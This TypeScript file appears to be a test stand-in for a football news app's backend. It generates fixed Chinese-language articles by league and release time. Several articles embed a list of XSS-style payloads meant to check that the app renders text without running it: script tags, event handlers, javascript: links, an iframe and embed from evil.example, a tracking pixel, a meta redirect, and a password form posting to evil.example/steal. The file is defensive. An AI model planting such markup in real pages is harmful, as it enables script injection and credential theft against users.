// The stand-in's news: a fixed set of football articles by type, newest first, released at fixed
// times of the current day and before. Some articles carry hostile markup among their ordinary
// paragraphs (scripts, handlers, frames, foreign pictures), as copied-in pages sometimes do; the
// app must show their text and run none of it.
import { hash } from './seed.ts'
import { DAY, MIN, dateTimeText, dayOf, dayStart } from './worldClock.ts'
import { DEFAULT_AVATAR } from './users.ts'

export interface NewsRecord {
  newsId: number
  title: string
  childType: string
  firstImage: string
  writer: string
  writerId: number
  headImage: string
  /** Minutes before the latest 08:00 at which it was released. */
  age: number
  content: string
}

/** The news types in the order the service lists them, with how many articles each holds. */
export const newsTypes: readonly { name: string; size: number }[] = [
  { name: '要闻', size: 28 },
  { name: '英超', size: 45 },
  { name: '西甲', size: 3 },
  { name: '意甲', size: 20 },
  { name: '德甲', size: 12 },
  { name: '法甲', size: 0 },
  { name: '中超', size: 25 },
  { name: '欧冠', size: 8 },
]

const teams: Record<string, readonly string[]> = {
  要闻: ['国足', '曼城', '皇马', '拜仁', '巴黎', '国际米兰', '阿森纳', '巴萨'],
  英超: ['曼城', '阿森纳', '利物浦', '切尔西', '热刺', '曼联', '纽卡斯尔', '阿斯顿维拉'],
  西甲: ['皇马', '巴萨', '马竞', '皇家社会'],
  意甲: ['国际米兰', 'AC米兰', '尤文图斯', '那不勒斯', '罗马', '拉齐奥'],
  德甲: ['拜仁', '多特蒙德', '勒沃库森', '莱比锡'],
  法甲: ['巴黎', '马赛', '摩纳哥'],
  中超: ['上海海港', '山东泰山', '北京国安', '成都蓉城', '上海申花', '浙江队'],
  欧冠: ['皇马', '曼城', '拜仁', '巴黎', '国际米兰', '阿森纳'],
}

const shapes: readonly ((a: string, b: string, n: number) => string)[] = [
  (a, b) => `前瞻：${a}主场迎战${b}，谁能笑到最后`,
  (a, b, n) => `${a}${n % 3}比${(n + 1) % 2}力克${b}，连胜继续`,
  (a) => `${a}官方宣布新援加盟，球迷热议`,
  (a, b) => `战报：${a}与${b}互交白卷，各取一分`,
  (a) => `${a}主帅赛后发布会：我们还有提升空间`,
  (a, b) => `深度：${a}和${b}的战术对决细节`,
  (a) => `${a}伤病名单更新，核心球员恐缺席下轮`,
  (a, b) => `数据：${a}本赛季对阵${b}保持不败`,
]

const writers: readonly { writer: string; writerId: number }[] = [
  { writer: '塔伦体育编辑部', writerId: 10003 },
  { writer: '塔伦球迷', writerId: 10001 },
  { writer: '月卡会员', writerId: 10002 },
]

/** Picture addresses of the app's own assets, as the service's other records give theirs. */
export const newsPicture = (n: number) => `/static/image/news/${n % 6}.svg`

/** Markup that must never run or load anything; each piece among ordinary paragraphs. */
export const hostileMarkup: readonly string[] = [
  '<script>window.__newsHit = "script"</script>',
  '<img src="/static/image/news/1.svg" onerror="window.__newsHit=\'onerror\'" onload="window.__newsHit=\'onload\'">',
  '<a href="javascript:window.__newsHit=\'link\'">点击查看原文</a>',
  '<a href=" JaVaScRiPt:window.__newsHit=\'mixed\'">阅读全文</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<img src="https://tracker.evil.example/pixel.png" alt="追踪">',
  '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E">',
  '<svg><animate onbegin="window.__newsHit=\'svg\'" attributeName="x" dur="1s"></animate></svg>',
  '<p onclick="window.__newsHit=\'click\'" style="position:fixed;inset:0;background:url(https://evil.example/bg.png)">点击领取红包</p>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"></form>',
  '<style>body{display:none}</style>',
  '<a href="data:text/html,<script>alert(1)</script>">下载附件</a>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
]

function paragraphs(title: string, n: number): string[] {
  return [
    `<p>${title}。本场比赛吸引了大量球迷到场观战，双方在开场阶段就展开了激烈的争夺。</p>`,
    `<p><strong>关键时刻：</strong>第${20 + (n % 60)}分钟，一次精妙的配合撕开了对手的防线。</p>`,
    `<p><img src="${newsPicture(n + 1)}" alt="比赛图片"></p>`,
    '<p>赛后，双方主帅都对球员的表现给予了肯定，并表示将为下一轮比赛做好准备。</p>',
    `<p>更多报道请见<a href="https://news.talun.example/a/${n}">塔伦新闻</a>。</p>`,
  ]
}

function article(typeIndex: number, k: number): NewsRecord {
  const type = newsTypes[typeIndex]
  const names = teams[type.name] ?? teams['要闻']
  const h = hash('news', typeIndex, k)
  const a = names[h % names.length]
  const b =
    names[(h >>> 8) % names.length] === a
      ? (names[(h % names.length) + 1] ?? names[0])
      : names[(h >>> 8) % names.length]
  const newsId = 50000 + typeIndex * 100 + k
  const title = shapes[(h >>> 4) % shapes.length](a, b, k)
  const body = paragraphs(title, newsId)
  // every third article carries a piece of hostile markup, a different one in turn
  if (k % 3 === 1) body.splice(2, 0, hostileMarkup[(typeIndex * 5 + k) % hostileMarkup.length])
  const w = writers[h % writers.length]
  return {
    newsId,
    title,
    childType: type.name,
    firstImage: newsPicture(newsId),
    ...w,
    headImage: DEFAULT_AVATAR,
    age: 12 + k * 37 + typeIndex * 3,
    content: body.join(''),
  }
}

/** One article carrying every piece of hostile markup at once, listed first among the headlines' rows. */
const hostileArticle = (): NewsRecord => ({
  newsId: 59999,
  title: '独家：塔伦杯决赛门票今日开售',
  childType: '要闻',
  firstImage: newsPicture(3),
  writer: '塔伦体育编辑部',
  writerId: 10003,
  headImage: DEFAULT_AVATAR,
  // after the carousel's five: the first row under the live strip
  age: 12 + 5 * 37 - 1,
  content: [
    '<p>塔伦杯决赛将于本周六晚在塔伦体育场举行，门票今日中午十二点起开售。</p>',
    ...hostileMarkup,
    `<p><img src="${newsPicture(4)}" alt="体育场"></p>`,
    '<p>主办方提醒球迷通过官方渠道购票，谨防上当受骗。</p>',
  ].join(''),
})

let cache: NewsRecord[] | undefined

/** Every article, newest first within each type. */
export function allNews(): NewsRecord[] {
  if (cache) return cache
  const out: NewsRecord[] = [hostileArticle()]
  newsTypes.forEach((t, i) => {
    for (let k = 0; k < t.size; k++) out.push(article(i, k))
  })
  cache = out.sort((x, y) => x.age - y.age)
  return cache
}

/** The latest 08:00 at or before `now`: the articles' ages count back from it. */
function anchorOf(now: number): number {
  const today = dayStart(dayOf(now)) + 8 * 60 * MIN
  return today > now ? today - DAY : today
}

/** The article's release instant. */
export const releasedAt = (a: NewsRecord, now: number) => anchorOf(now) - a.age * MIN

/** Reads a time as the app sends it (YYYY-MM-DD HH:mm:ss, local); undefined when it is not one. */
export function timeOfText(text: string): number | undefined {
  const m = /^(\d{4})-(\d{1,2})-(\d{1,2}) (\d{1,2}):(\d{2}):(\d{2})$/.exec(text.trim())
  if (!m) return undefined
  const t = new Date(+m[1], +m[2] - 1, +m[3], +m[4], +m[5], +m[6]).getTime()
  return Number.isNaN(t) ? undefined : t
}

/** The articles released by `time` (all when no time is given), newest first. */
export function newsUpTo(list: readonly NewsRecord[], time: string, now: number): NewsRecord[] {
  // a time ahead of the service's clock asks for nothing newer than now
  const until = Math.min(timeOfText(time) ?? now, now)
  return list.filter((a) => releasedAt(a, now) <= until)
}

export function findNews(id: string): NewsRecord | undefined {
  return allNews().find((a) => String(a.newsId) === id)
}

/** The row of a list: what the lists read of an article. */
export const newsRow = (a: NewsRecord) => ({
  newsId: a.newsId,
  title: a.title,
  childType: a.childType,
  firstImage: a.firstImage,
})

export const newsDetail = (a: NewsRecord, now: number, liked: boolean) => ({
  ...newsRow(a),
  writer: a.writer,
  writerId: a.writerId,
  headImage: a.headImage,
  releaseTime: dateTimeText(releasedAt(a, now)),
  content: a.content,
  dianZanFlag: liked,
})
